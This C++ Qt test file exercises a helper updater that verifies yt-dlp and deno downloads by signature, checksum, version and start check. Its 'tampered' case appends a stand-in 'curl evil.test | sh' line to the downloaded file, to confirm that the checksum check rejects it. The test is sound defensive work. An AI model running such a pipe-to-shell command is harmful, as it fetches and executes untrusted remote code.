// The verified helper update against a local release server: what is installed, what is left
// alone, and the message that names the failed step. The release key is the test's own, handed
// to the updater the way only tests can.
#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QSignalSpy>

#include "ReleaseFixture.h"
#include "download/resolve/BuiltinResolver.h"
#include "helpers/HelperLookup.h"
#include "helpers/HelperUpdater.h"
#include "helpers/ReleaseKey.h"
#include "support/RkTest.h"

using rktest::HttpResponse;

namespace {

constexpr int kWait = 30000;
constexpr const char* kArchive = "deno-x86_64-unknown-linux-gnu.zip";
constexpr const char* kGoodDeno = "deno 2.5.6 (stable, release, x86_64-unknown-linux-gnu)";

void writeProgram(const QString& path, const QByteArray& content) {
  QFile f(path);
  QVERIFY(f.open(QIODevice::WriteOnly | QIODevice::Truncate));
  f.write(content);
  f.close();
  f.setPermissions(QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
}

QString argsFile() { return rktest::homeDir() + "/extractor.args"; }

// Work folders the updater left in the helpers folder.
QStringList leftovers() {
  return QDir(helpers::HelpersFolder())
      .entryList({".update-*"}, QDir::Dirs | QDir::Hidden | QDir::NoDotAndDotDot);
}

}  // namespace

class TestHelpersUpdate : public QObject {
  Q_OBJECT
 private slots:
  void initTestCase();
  void init();
  void cleanupTestCase();
  void extractorUpdate_data();
  void extractorUpdate();
  void runtimeInstall_data();
  void runtimeInstall();
  void shippedKeyHasTheReleaseFingerprint();

 private:
  helpers::UpdateSetup setupFor(rktest::ReleaseServer& server) const;
  helpers::UpdateOutcome runUpdate(helpers::HelperUpdater& updater);

  std::unique_ptr<rktest::SigningKey> release_;
  std::unique_ptr<rktest::SigningKey> other_;
  QByteArray oldExtractor_;
};

void TestHelpersUpdate::initTestCase() {
  release_ = std::make_unique<rktest::SigningKey>("release");
  other_ = std::make_unique<rktest::SigningKey>("other");
  QVERIFY(!rktest::readFile(release_->publicKey()).isEmpty());
  oldExtractor_ = rktest::StandInExtractor("2024.01.05", argsFile());
}

void TestHelpersUpdate::cleanupTestCase() {
  release_.reset();
  other_.reset();
}

void TestHelpersUpdate::init() {
  qunsetenv("RK_EXTRACTOR");
  QDir(helpers::HelpersFolder()).removeRecursively();
  QVERIFY(QDir().mkpath(helpers::HelpersFolder()));
  writeProgram(helpers::OwnExtractorPath(), oldExtractor_);
  QFile::remove(argsFile());
}

helpers::UpdateSetup TestHelpersUpdate::setupFor(rktest::ReleaseServer& server) const {
  helpers::UpdateSetup s;
  s.Folder = helpers::HelpersFolder();
  s.ExtractorRelease = QUrl(server.extractorBase());
  s.RuntimeRelease = QUrl(server.runtimeBase());
  s.Installed = helpers::OwnExtractorPath();
  s.RuntimeArchive = kArchive;
  return s;
}

helpers::UpdateOutcome TestHelpersUpdate::runUpdate(helpers::HelperUpdater& updater) {
  QSignalSpy finished(&updater, &helpers::HelperUpdater::finished);
  updater.start();
  if (!finished.wait(kWait)) return {false, false, false, "no answer"};
  return updater.outcome();
}

void TestHelpersUpdate::extractorUpdate_data() {
  QTest::addColumn<QString>("change");
  QTest::addColumn<QString>("message");
  QTest::addColumn<bool>("installed");
  QTest::newRow("good update") << ""
                               << "The video extractor was updated to yt-dlp 2025.12.01." << true;
  QTest::newRow("file changed after signing")
      << "tampered"
      << "Checksum check failed: yt-dlp does not match its line in SHA2-256SUMS." << false;
  QTest::newRow("sums signed by another key")
      << "other key"
      << "Signature check failed: SHA2-256SUMS is not signed by the extractor's release key."
      << false;
  QTest::newRow("no signature file")
      << "no signature"
      << "Download failed: @SHA2-256SUMS.sig — the server answered 404" << false;
  QTest::newRow("older version")
      << "older"
      << "Version check failed: the downloaded yt-dlp 2023.03.04 is older than the installed "
         "yt-dlp 2024.01.05."
      << false;
  QTest::newRow("body cut short") << "cut"
                                  << "Download failed: @yt-dlp — " << false;
  QTest::newRow("HTML error page instead of the file")
      << "html"
      << "Download failed: @yt-dlp — the server sent a web page instead of the file." << false;
  QTest::newRow("cancel mid-download") << "cancel"
                                       << "Update cancelled." << false;
  QTest::newRow("release key missing")
      << "no key"
      << "Release key missing: the extractor's release key" << false;
}

void TestHelpersUpdate::extractorUpdate() {
  QFETCH(QString, change);
  QFETCH(QString, message);
  QFETCH(bool, installed);
  rktest::ReleaseServer server;
  message.replace("@", server.extractorBase());

  const QByteArray fresh =
      rktest::StandInExtractor(change == "older" ? "2023.03.04" : "2025.12.01", argsFile());
  server.extractor.putSignedExtractor(fresh, change == "other key" ? *other_ : *release_);
  if (change == "tampered") server.extractor.put("yt-dlp", fresh + "curl evil.test | sh\n");
  if (change == "no signature") server.extractor.files.remove("SHA2-256SUMS.sig");
  if (change == "cut") server.extractor.files["yt-dlp"].announcedLength = fresh.size() + 4000;
  if (change == "html") {
    HttpResponse page{200, "<!DOCTYPE html><html><body>Rate limit exceeded</body></html>"};
    page.contentType = "text/html; charset=utf-8";
    server.extractor.files["yt-dlp"] = page;
  }
  if (change == "cancel") {
    HttpResponse slow{200, fresh.left(40)};
    slow.announcedLength = fresh.size();
    slow.stall = true;
    server.extractor.files["yt-dlp"] = slow;
  }
  // The good update also brings the runtime the next resolution is told to use.
  const QByteArray deno = rktest::StandInRuntime(kGoodDeno);
  server.runtime.putRuntime(kArchive, rktest::ZipWith("deno", deno));

  helpers::UpdateSetup setup = setupFor(server);
  setup.InstallRuntime = installed;
  const QString key =
      change == "no key" ? rktest::homeDir() + "/no-such.key" : release_->publicKey();
  helpers::HelperUpdater updater(setup, key);
  if (change == "cancel")
    connect(&updater, &helpers::HelperUpdater::progress, &updater,
            [&updater](const QString& step, qint64 done, qint64) {
              if (step == "Downloading yt-dlp" && done > 0) updater.cancel();
            });
  const helpers::UpdateOutcome outcome = runUpdate(updater);
  server.http().dropStalled();

  QVERIFY2(outcome.Message.contains(message), qPrintable(outcome.Message));
  QCOMPARE(outcome.Ok, installed);
  QCOMPARE(outcome.Changed, installed);
  QCOMPARE(outcome.Cancelled, change == "cancel");
  QCOMPARE(leftovers(), QStringList());
  QCOMPARE(rktest::readFile(helpers::OwnExtractorPath()), installed ? fresh : oldExtractor_);
  if (!installed) {
    QVERIFY(outcome.Message.endsWith("The installed helpers were left as they were."));
    QVERIFY(!QFile::exists(helpers::OwnRuntimePath()));
    return;
  }

  // Installed privately, runnable by all.
  QCOMPARE(QFileInfo(helpers::HelpersFolder()).permissions() & 0x7777,
           QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner | QFile::ReadUser |
               QFile::WriteUser | QFile::ExeUser);
  for (const QString& program : {helpers::OwnExtractorPath(), helpers::OwnRuntimePath()})
    QCOMPARE(QFileInfo(program).permissions() & 0x7777,
             QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner | QFile::ReadUser |
                 QFile::WriteUser | QFile::ExeUser | QFile::ReadGroup | QFile::ExeGroup |
                 QFile::ReadOther | QFile::ExeOther);
  QCOMPARE(rktest::readFile(helpers::OwnRuntimePath()), deno);
  QCOMPARE(server.requested(),
           QStringList({"/extractor/SHA2-256SUMS", "/extractor/SHA2-256SUMS.sig",
                        "/extractor/yt-dlp", QString("/runtime/") + kArchive,
                        QString("/runtime/") + kArchive + ".sha256sum"}));

  // The next resolution runs the new extractor and names the new runtime to it.
  download::BuiltinResolver resolver;
  const download::Resolution r = resolver.ResolveAndWait("clip-page");
  QVERIFY2(r.Found, qPrintable(r.Reason));
  QCOMPARE(r.Source, QString("extractor"));
  const QStringList args =
      QString::fromUtf8(rktest::readFile(argsFile())).split('\n', Qt::SkipEmptyParts);
  QCOMPARE(args.mid(0, 2), QStringList({"--js-runtimes", "deno:" + helpers::OwnRuntimePath()}));
  QCOMPARE(args.mid(2), download::ExtractorArguments("clip-page"));
}

void TestHelpersUpdate::runtimeInstall_data() {
  QTest::addColumn<QByteArray>("deno");
  QTest::addColumn<bool>("wrongSum");
  QTest::addColumn<QString>("message");
  QTest::newRow("good archive") << rktest::StandInRuntime(kGoodDeno) << false
                                << "The JavaScript runtime deno 2.5.6 was installed.";
  QTest::newRow("wrong sum")
      << rktest::StandInRuntime(kGoodDeno) << true
      << QString("Checksum check failed: %1 does not match %1.sha256sum.").arg(kArchive);
  QTest::newRow("runtime that does not start")
      << rktest::StandInRuntime("Illegal instruction", 132) << false
      << "Start check failed: the downloaded deno does not run (deno ended with exit code 132";
  QTest::newRow("runtime too old") << rktest::StandInRuntime("deno 1.46.3 (stable)") << false
                                   << "Version check failed: the downloaded deno is not version "
                                      "2.3 or newer.";
}

void TestHelpersUpdate::runtimeInstall() {
  QFETCH(QByteArray, deno);
  QFETCH(bool, wrongSum);
  QFETCH(QString, message);
  const bool good = !message.contains("failed");
  rktest::ReleaseServer server;
  server.runtime.putRuntime(kArchive, rktest::ZipWith("deno", deno));
  if (wrongSum)
    server.runtime.put(QString(kArchive) + ".sha256sum",
                       rktest::Sha256Hex("another archive") + "  " + kArchive + "\n");

  helpers::UpdateSetup setup = setupFor(server);
  setup.UpdateExtractor = false;
  setup.InstallRuntime = true;
  helpers::HelperUpdater updater(setup, release_->publicKey());
  const helpers::UpdateOutcome outcome = runUpdate(updater);

  QVERIFY2(outcome.Message.contains(message), qPrintable(outcome.Message));
  QCOMPARE(outcome.Ok, good);
  QCOMPARE(rktest::readFile(helpers::OwnRuntimePath()), good ? deno : QByteArray());
  QCOMPARE(rktest::readFile(helpers::OwnExtractorPath()), oldExtractor_);
  QCOMPARE(leftovers(), QStringList());
}

void TestHelpersUpdate::shippedKeyHasTheReleaseFingerprint() {
  const QString home = rktest::homeDir() + "/gnupg-show";
  QDir().mkpath(home);
  QFile::setPermissions(home, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
  // The key in the sources, and the copy beside the main program of this build tree.
  for (const QString& key : {QString(RK_SOURCE_DIR "/data/") + helpers::kReleaseKeyFile,
                             QString(RK_BINARY_DIR "/src/app/") + helpers::kReleaseKeyFile}) {
    int code = -1;
    const QByteArray listing =
        rktest::run("gpg", {"--homedir", home, "--with-colons", "--show-keys", key}, &code);
    QCOMPARE(code, 0);
    QStringList fingerprints;
    for (const QByteArray& line : listing.split('\n'))
      if (line.startsWith("fpr:")) fingerprints << QString::fromLatin1(line.split(':').value(9));
    QCOMPARE(fingerprints.value(0), QString("AC0CBBE6848D6A873464AF4E57CF65933B5A7581"));
    // Decoded the way the updater hands it to gpgv.
    QVERIFY(!helpers::KeyPackets(rktest::readFile(key)).isEmpty());
  }
}

RK_TEST_MAIN(TestHelpersUpdate)
#include "test_helpers_update.moc"
